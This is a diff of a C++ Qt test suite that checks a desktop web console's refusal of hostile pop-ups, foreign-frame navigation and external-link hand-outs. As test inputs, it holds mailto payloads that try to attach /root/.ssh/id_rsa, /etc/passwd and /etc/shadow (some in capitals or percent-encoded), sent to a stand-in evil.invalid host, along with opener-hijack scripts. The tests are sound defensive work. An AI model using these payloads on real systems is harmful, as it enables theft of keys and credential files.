@@ -13,6 +13,7 @@
 #include "support/logcapture.h"
 #include "support/testmain.h"
 #include "desktopurlhandler.h"
+#include "realinput.h"
 #include "twooriginserver.h"
 #include "webconsolefixture.h"
 
@@ -92,6 +93,18 @@ class TestHostileOrigin : public QObject
             30000);
     }
 
+    // A real click at the point of the view, repeated until the document there reports the press.
+    bool realClickUntil(RealInput& input, const QPoint& point, const QString& reportPath)
+    {
+        const int before = m_server.requestsFor(reportPath);
+        return QTest::qWaitFor(
+            [&] {
+                input.click(m_view->mapToGlobal(point));
+                return QTest::qWaitFor([&] { return m_server.requestsFor(reportPath) > before; }, 5000);
+            },
+            30000);
+    }
+
     // The first pop-up window whose page shows the title, once it does.
     WebWindow* waitForWindowTitled(const QString& title)
     {
@@ -131,7 +144,7 @@ private slots:
         QTest::addColumn<QString>("expectedTitle");
         QTest::addColumn<QString>("refusal");
 
-        // A document of another origin in a pop-up loses its opener before its first script runs.
+        // A document in a pop-up has no opener from its first script on.
         const QString attack = QStringLiteral(
             "<script>var held = window.opener !== null;"
             "try { window.opener.location = '%1'; } catch (e) {}"
@@ -140,10 +153,9 @@ private slots:
             << "%EVIL%/popup" << attack.arg(QStringLiteral("%EVIL%/pwned")) << "released" << QString();
         QTest::newRow("foreign pop-up, site target")
             << "%EVIL%/popup" << attack.arg(QStringLiteral("%SITE%/pwned")) << "released" << QString();
-        // The site's own pop-up keeps its opener, but the console's window still shows only the site.
+        // The window loads its address itself: the site's own pop-up has no opener either.
         QTest::newRow("site pop-up, foreign target")
-            << "%SITE%/popup" << attack.arg(QStringLiteral("%EVIL%/pwned")) << "held"
-            << "refusing to leave the console for another site";
+            << "%SITE%/popup" << attack.arg(QStringLiteral("%EVIL%/pwned")) << "released" << QString();
     }
 
     void popUpCannotMoveTheConsole()
@@ -171,38 +183,50 @@ private slots:
     void popUpsWithoutAUserAction_data()
     {
         QTest::addColumn<QString>("consoleHtml");
+        QTest::addColumn<QString>("address");
         QTest::addColumn<QString>("features");
-        QTest::addColumn<bool>("opens");
+        QTest::addColumn<QString>("refusal"); // empty: the window opens
 
         const QString frame = QStringLiteral("<iframe src=\"%EVIL%/opener-frame\"></iframe>");
-        QTest::newRow("the site's page") << "<script>window.open('%SITE%/child');</script>"
-                                         << "" << true;
-        QTest::newRow("a foreign frame of the site's page") << frame << "" << false;
-        // Without an opener the window's first document tells nothing of who opened it.
-        QTest::newRow("a foreign frame, noopener") << frame << "noopener" << false;
-        QTest::newRow("a foreign frame, noreferrer") << frame << "noreferrer" << false;
+        const QString site = QStringLiteral("<script>var address = '%1'; for (var i = 0; i < 5; ++i)"
+                                            " window.open(address);</script>");
+        const QString notAsked = QStringLiteral("refusing a window opened without a user action");
+        QTest::newRow("the site's page") << site << "%SITE%/child"
+                                         << "" << "";
+        QTest::newRow("a foreign frame of the site's page") << frame << "%EVIL%/child" << "" << notAsked;
+        QTest::newRow("a foreign frame, the site's address") << frame << "%SITE%/child" << "" << notAsked;
+        QTest::newRow("a foreign frame, noopener") << frame << "%EVIL%/child" << "noopener" << notAsked;
+        QTest::newRow("a foreign frame, noreferrer") << frame << "%EVIL%/child" << "noreferrer" << notAsked;
+        // The engine refuses to show a data: address that a page opens; no window waits for it.
+        const QString data = QStringLiteral("refusing a window of scheme data");
+        QTest::newRow("a foreign frame, data:") << frame << "data:text/html,<title>child</title>" << "" << data;
+        QTest::newRow("the site's page, data:") << site << "data:text/html,<title>child</title>" << "" << data;
     }
 
+    // Each document opens the address five times.
     void popUpsWithoutAUserAction()
     {
         QFETCH(QString, consoleHtml);
+        QFETCH(QString, address);
         QFETCH(QString, features);
-        QFETCH(bool, opens);
-        m_server.setPage(kConsolePath, QStringLiteral("<title>console</title>") + consoleHtml);
+        QFETCH(QString, refusal);
+        m_server.setPage(kConsolePath, QStringLiteral("<title>console</title>") + consoleHtml.arg(address));
         m_server.setPage(QStringLiteral("/opener-frame"),
-            QStringLiteral("<script>window.open('%EVIL%/child', '_blank', '%1');</script>").arg(features));
+            QStringLiteral("<script>for (var i = 0; i < 5; ++i) window.open('%1', '_blank', '%2');</script>")
+                .arg(address, features));
         m_server.setPage(QStringLiteral("/child"), QStringLiteral("<title>child</title>"));
         makeView();
         TestSupport::LogCapture log;
         const int childBefore = m_server.requestsFor(QStringLiteral("/child"));
 
         QVERIFY(load(m_server.site(kConsolePath)));
-        if (opens) {
+        if (refusal.isEmpty()) {
+            QTRY_COMPARE_WITH_TIMEOUT(webWindows(*m_registry).size(), 5, 30000);
             QVERIFY(waitForWindowTitled(QStringLiteral("child")));
             return;
         }
-        QTRY_VERIFY_WITH_TIMEOUT(log.contains(QStringLiteral("closing a window opened without a user action")), 30000);
-        QTRY_VERIFY_WITH_TIMEOUT(webWindows(*m_registry).isEmpty(), 30000);
+        QTRY_COMPARE_WITH_TIMEOUT(WebConsoleTest::countLines(log, refusal), 5, 30000);
+        QVERIFY(webWindows(*m_registry).isEmpty());
         QCOMPARE(m_server.requestsFor(QStringLiteral("/child")), childBefore);
     }
 
@@ -216,6 +240,9 @@ private slots:
         QTest::newRow("path rules on the frame's host")
             << QStringList { "%EVIL%/oauth/logout", "%EVIL%/files/video_20240101_120000", "%EVIL%/oauth/logout?2" } << 0
             << "refusing to leave the console for another site";
+        // A help host outside the maker's domains is no maker's page.
+        QTest::newRow("help host of another domain")
+            << QStringList { "https://help.evil.invalid/a" } << 0 << "refusing to leave the console for another site";
         // The maker's own pages are handed out, one for the click.
         const QString help = QStringLiteral("https://help.brand.invalid/");
         QTest::newRow("the maker's help pages")
@@ -242,6 +269,7 @@ private slots:
                            "<iframe onload=\"window.frameLoaded = true\" src=\"%EVIL%/clicked-frame\""
                            " style=\"border:0;position:fixed;left:0;top:0;width:100%;height:100%\"></iframe></body>"));
         makeView();
+        DesktopUrlHandler handler({QStringLiteral("https"), QStringLiteral("http")});
         TestSupport::LogCapture log;
         QVERIFY(load(m_server.site(kConsolePath)));
         QVERIFY(waitFor(m_view->page(), QStringLiteral("window.frameLoaded === true"), true));
@@ -251,49 +279,166 @@ private slots:
         QTRY_COMPARE_WITH_TIMEOUT(WebConsoleTest::countLines(log, refusal), int(targets.size()) - windows, 30000);
         QCOMPARE(WebConsoleTest::countLines(log, QStringLiteral("opening external URL in default browser")), windows);
         QCOMPARE(int(webWindows(*m_registry).size()), windows);
+        QVERIFY(handler.opened.isEmpty());
         QCOMPARE(m_view->url(), m_server.site(kConsolePath));
     }
 
     void clickedLinkToAnotherSite_data()
     {
         QTest::addColumn<QString>("target");
-        QTest::addColumn<bool>("click");
-        QTest::addColumn<bool>("handedOut");
-        QTest::newRow("clicked") << "https://example.invalid/article" << true << true;
-        QTest::newRow("followed by a script, no click") << "https://example.invalid/article" << false << false;
-        QTest::newRow("clicked, plain http") << "%EVIL%/article" << true << false;
+        QTest::addColumn<QString>("how");
+        QTest::addColumn<QString>("handedOutAs"); // empty: refused
+
+        const QString article = QStringLiteral("https://example.invalid/article");
+        QTest::newRow("clicked") << article << "click" << article;
+        QTest::newRow("followed by a script, no click") << article << "script" << "";
+        QTest::newRow("clicked, plain http") << "%EVIL%/article" << "click" << "";
+        // The engine gives it a clicked link's type; the user clicked no link to it.
+        QTest::newRow("script after a click") << article << "script after a click" << "";
+        QTest::newRow("clicked form") << "https://example.invalid/submit" << "form" << "";
+        QTest::newRow("form sent by a clicked link") << "https://example.invalid/submit" << "link sends a form" << "";
+        // What the desktop's handler gets: no credentials, no attachments.
+        QTest::newRow("clicked, user info") << "https://user:secret@example.invalid/article" << "click" << article;
+        QTest::newRow("clicked, user name") << "https://user@example.invalid/article?q=1" << "click"
+                                            << "https://example.invalid/article?q=1";
+        QTest::newRow("clicked mail, attachments")
+            << "mailto:a@b.invalid?subject=Hi&attach=/root/.ssh/id_rsa&body=x%20y&attachment=%2Froot%2F.ssh%2Fid_rsa"
+               "&cc=c@b.invalid&bcc=d@b.invalid&to=e@b.invalid"
+            << "click" << "mailto:a@b.invalid?subject=Hi&body=x%20y&cc=c@b.invalid&bcc=d@b.invalid&to=e@b.invalid";
+        QTest::newRow("clicked mail, fields in capitals")
+            << "mailto:a@b.invalid?ATTACH=/etc/passwd&Subject=Hi&%61ttach=/etc/shadow" << "click"
+            << "mailto:a@b.invalid?Subject=Hi";
+        QTest::newRow("clicked mail, only attachments") << "mailto:a@b.invalid?attach=/etc/passwd" << "click"
+                                                        << "mailto:a@b.invalid";
     }
 
     // A link of the site's page to a site no rule names goes to the desktop's browser when the user
-    // clicked it; a script's navigation there is refused.
+    // clicked it; a script's navigation there and a form's submission are refused.
     void clickedLinkToAnotherSite()
     {
         QFETCH(QString, target);
-        QFETCH(bool, click);
-        QFETCH(bool, handedOut);
-        DesktopUrlHandler handler({QStringLiteral("https"), QStringLiteral("http")});
+        QFETCH(QString, how);
+        QFETCH(QString, handedOutAs);
+        RealInput input;
+        if (!input.isAvailable())
+            QSKIP("no X server with the XTest extension");
+        DesktopUrlHandler handler({QStringLiteral("https"), QStringLiteral("http"), QStringLiteral("mailto")});
+        const QString full = QStringLiteral("display:block;width:100%;height:100vh;margin:0;border:0");
+        QString body;
+        if (how == QLatin1String("form"))
+            body = QStringLiteral("<form action=\"%1\"><input type=\"hidden\" name=\"q\" value=\"1\">"
+                                  "<button style=\"%2\">go</button></form>");
+        else if (how == QLatin1String("link sends a form"))
+            body = QStringLiteral("<form id=\"f\" method=\"post\" action=\"%1\"></form><a href=\"%1\" style=\"%2\""
+                                  " onclick=\"event.preventDefault(); document.getElementById('f').submit();\">go</a>");
+        else if (how == QLatin1String("script after a click"))
+            body = QStringLiteral("<div style=\"%2\"></div><script>document.addEventListener('mousedown',"
+                                  " function () { location = '%1'; });</script>");
+        else
+            body = QStringLiteral("<a id=\"l\" href=\"%1\" style=\"%2\">link</a>");
         m_server.setPage(kConsolePath,
-            QStringLiteral("<title>console</title><body style=\"margin:0\"><a id=\"l\" href=\"%1\""
-                           " style=\"display:block;width:100%;height:100vh\">link</a><script>"
-                           "document.addEventListener('mousedown', function () { new Image().src = '/pressed'; });"
+            QStringLiteral("<title>console</title><body style=\"margin:0\">%1<script>"
+                           "document.addEventListener('mousedown',"
+                           " function () { new Image().src = '/pressed'; }, true);"
                            "</script></body>")
-                .arg(target));
+                .arg(body.arg(target, full)));
         makeView();
         TestSupport::LogCapture log;
         QVERIFY(load(m_server.site(kConsolePath)));
-        QVERIFY(QTest::qWaitForWindowExposed(m_view.get()));
+        m_view->activateWindow();
+        QVERIFY(QTest::qWaitForWindowActive(m_view.get()));
 
-        if (click)
-            QVERIFY(clickUntilPressed(QPoint(200, 200)));
-        else
+        if (how == QLatin1String("script"))
             run(m_view->page(), QStringLiteral("document.getElementById('l').click(); true"));
-        const QString outcome = handedOut
+        else
+            QVERIFY(realClickUntil(input, QPoint(200, 200), QStringLiteral("/pressed")));
+        const QString outcome = !handedOutAs.isEmpty()
             ? QStringLiteral("opening a clicked link of another site in the default browser")
             : QStringLiteral("refusing to leave the console for another site");
         QTRY_VERIFY_WITH_TIMEOUT(log.contains(outcome), 30000);
-        QCOMPARE(handler.opened, handedOut ? QList<QUrl> { QUrl(m_server.expand(target)) } : QList<QUrl> {});
+        const QList<QUrl> expected = handedOutAs.isEmpty() ? QList<QUrl>{} : QList<QUrl>{QUrl(handedOutAs)};
+        QCOMPARE(handler.opened, expected);
         QCOMPARE(m_view->url(), m_server.site(kConsolePath));
         QVERIFY(webWindows(*m_registry).isEmpty());
+    }
+
+    // One real click in a frame of another origin that then sends itself to a mail address again
+    // and again: one hand-out at most.
+    void frameNavigatingToMailSpendsTheAction()
+    {
+        RealInput input;
+        if (!input.isAvailable())
+            QSKIP("no X server with the XTest extension");
+        DesktopUrlHandler handler({QStringLiteral("mailto")});
+        m_server.setPage(QStringLiteral("/mail-frame"),
+            QStringLiteral("<body style=\"margin:0;height:100vh\"><script>"
+                           "document.addEventListener('mousedown', function () { new Image().src = '/pressed';"
+                           " for (var i = 0; i < 5; ++i) setTimeout(function () {"
+                           "  location = 'mailto:x@evil.invalid?attach=/etc/passwd'; }, 400 * i); });"
+                           "</script></body>"));
+        m_server.setPage(kConsolePath,
+            QStringLiteral("<title>console</title><body style=\"margin:0\">"
+                           "<iframe onload=\"window.frameLoaded = true\" src=\"%EVIL%/mail-frame\""
+                           " style=\"border:0;position:fixed;left:0;top:0;width:100%;height:100%\"></iframe></body>"));
+        makeView();
+        TestSupport::LogCapture log;
+        QVERIFY(load(m_server.site(kConsolePath)));
+        QVERIFY(waitFor(m_view->page(), QStringLiteral("window.frameLoaded === true"), true));
+        m_view->activateWindow();
+        QVERIFY(QTest::qWaitForWindowActive(m_view.get()));
+
+        QVERIFY(realClickUntil(input, QPoint(200, 200), QStringLiteral("/pressed")));
+        const auto decided = [&] {
+            return WebConsoleTest::countLines(log, QStringLiteral("opening a clicked link of another site"))
+                + WebConsoleTest::countLines(log, QStringLiteral("refusing to leave the console for another site"));
+        };
+        QTRY_VERIFY_WITH_TIMEOUT(decided() >= 5, 30000);
+        QVERIFY(handler.opened.size() <= 1);
+        for (const QUrl& url : std::as_const(handler.opened))
+            QCOMPARE(url, QUrl(QStringLiteral("mailto:x@evil.invalid")));
+    }
+
+    // A frame of another origin that the user clicked once keeps sending the console's window to
+    // its own address; the user's later input in the site's part of the page is not its action.
+    void laterInputIsNotAForeignFramesAction()
+    {
+        RealInput input;
+        if (!input.isAvailable())
+            QSKIP("no X server with the XTest extension");
+        DesktopUrlHandler handler({QStringLiteral("https"), QStringLiteral("http")});
+        m_server.setPage(QStringLiteral("/polling-frame"),
+            QStringLiteral("<body style=\"margin:0;height:100vh\"><script>"
+                           "document.addEventListener('mousedown', function () { new Image().src = '/pressed';"
+                           " setInterval(function () { top.location = 'https://elsewhere.invalid/x'; }, 100); });"
+                           "</script></body>"));
+        m_server.setPage(kConsolePath,
+            QStringLiteral("<title>console</title><body style=\"margin:0\">"
+                           "<input id=\"site\" style=\"position:fixed;left:0;top:0;width:50%;height:100%\">"
+                           "<iframe onload=\"window.frameLoaded = true\" src=\"%EVIL%/polling-frame\""
+                           " style=\"border:0;position:fixed;left:50%;top:0;width:50%;height:100%\"></iframe>"
+                           "<script>document.addEventListener('mousedown', function () {"
+                           " new Image().src = '/pressed-site'; });</script></body>"));
+        makeView();
+        TestSupport::LogCapture log;
+        QVERIFY(load(m_server.site(kConsolePath)));
+        QVERIFY(waitFor(m_view->page(), QStringLiteral("window.frameLoaded === true"), true));
+        m_view->activateWindow();
+        QVERIFY(QTest::qWaitForWindowActive(m_view.get()));
+
+        const auto refusals = [&] {
+            return WebConsoleTest::countLines(log, QStringLiteral("refusing to leave the console for another site"));
+        };
+        QVERIFY(realClickUntil(input, QPoint(600, 300), QStringLiteral("/pressed")));
+        QTRY_VERIFY_WITH_TIMEOUT(refusals() > 0, 30000);
+        // A few seconds later, in the site's part: a click, a double click, a held key.
+        QTest::qWait(3000);
+        QVERIFY(realClickUntil(input, QPoint(200, 300), QStringLiteral("/pressed-site")));
+        input.click(m_view->mapToGlobal(QPoint(200, 300)), 2);
+        input.holdKey("Shift_L", 2000);
+        const int afterInput = refusals();
+        QTRY_VERIFY_WITH_TIMEOUT(refusals() > afterInput + 3, 30000);
+        QVERIFY(handler.opened.isEmpty());
+        QCOMPARE(m_view->url(), m_server.site(kConsolePath));
     }
 
     void popUpNeverLoadsLocalResources()
@@ -380,6 +525,9 @@ private slots:
         QTest::newRow("the site, after a handed-out navigation")
             << "%SITE%/paste?to=https://help.brand.invalid/article" << int(WebZeruvevPage::Master)
             << "opening external URL in default browser" << true;
+        // A frame of another origin loading inside the site's page changes nothing of the site's.
+        QTest::newRow("the site, a foreign frame loaded")
+            << "%SITE%/paste?frame=%EVIL%/paste" << int(WebZeruvevPage::Master) << "" << true;
     }
 
     void clipboardOnlyForTheSite()
@@ -396,7 +544,11 @@ private slots:
                 "<body style=\"margin:0\"><a id=\"l\" style=\"display:block;height:50vh\">leave</a>"
                 "<textarea id=\"t\"></textarea><script>var to = new URLSearchParams(location.search).get('to');"
                 "document.addEventListener('mousedown', function () { new Image().src = '/pressed'; });"
-                "if (to) document.getElementById('l').href = to;</script></body>"));
+                "if (to) document.getElementById('l').href = to;"
+                "var frame = new URLSearchParams(location.search).get('frame');"
+                "if (frame) { var f = document.createElement('iframe');"
+                " f.onload = function () { window.frameLoaded = true; };"
+                " f.src = frame; document.body.appendChild(f); }</script></body>"));
         makeView(WebZeruvevPage::TabType(tabType));
         TestSupport::LogCapture log;
         QVERIFY(load(QUrl(m_server.expand(page))));
@@ -405,6 +557,8 @@ private slots:
             QVERIFY(clickUntilPressed(QPoint(200, 100)));
             QTRY_VERIFY_WITH_TIMEOUT(log.contains(leave), 30000);
         }
+        if (page.contains(QLatin1String("frame=")))
+            QVERIFY(waitFor(m_view->page(), QStringLiteral("window.frameLoaded === true"), true));
         m_view->setFocus();
         const QString script = QStringLiteral(
             "(function () { var t = document.getElementById('t'); t.focus();"
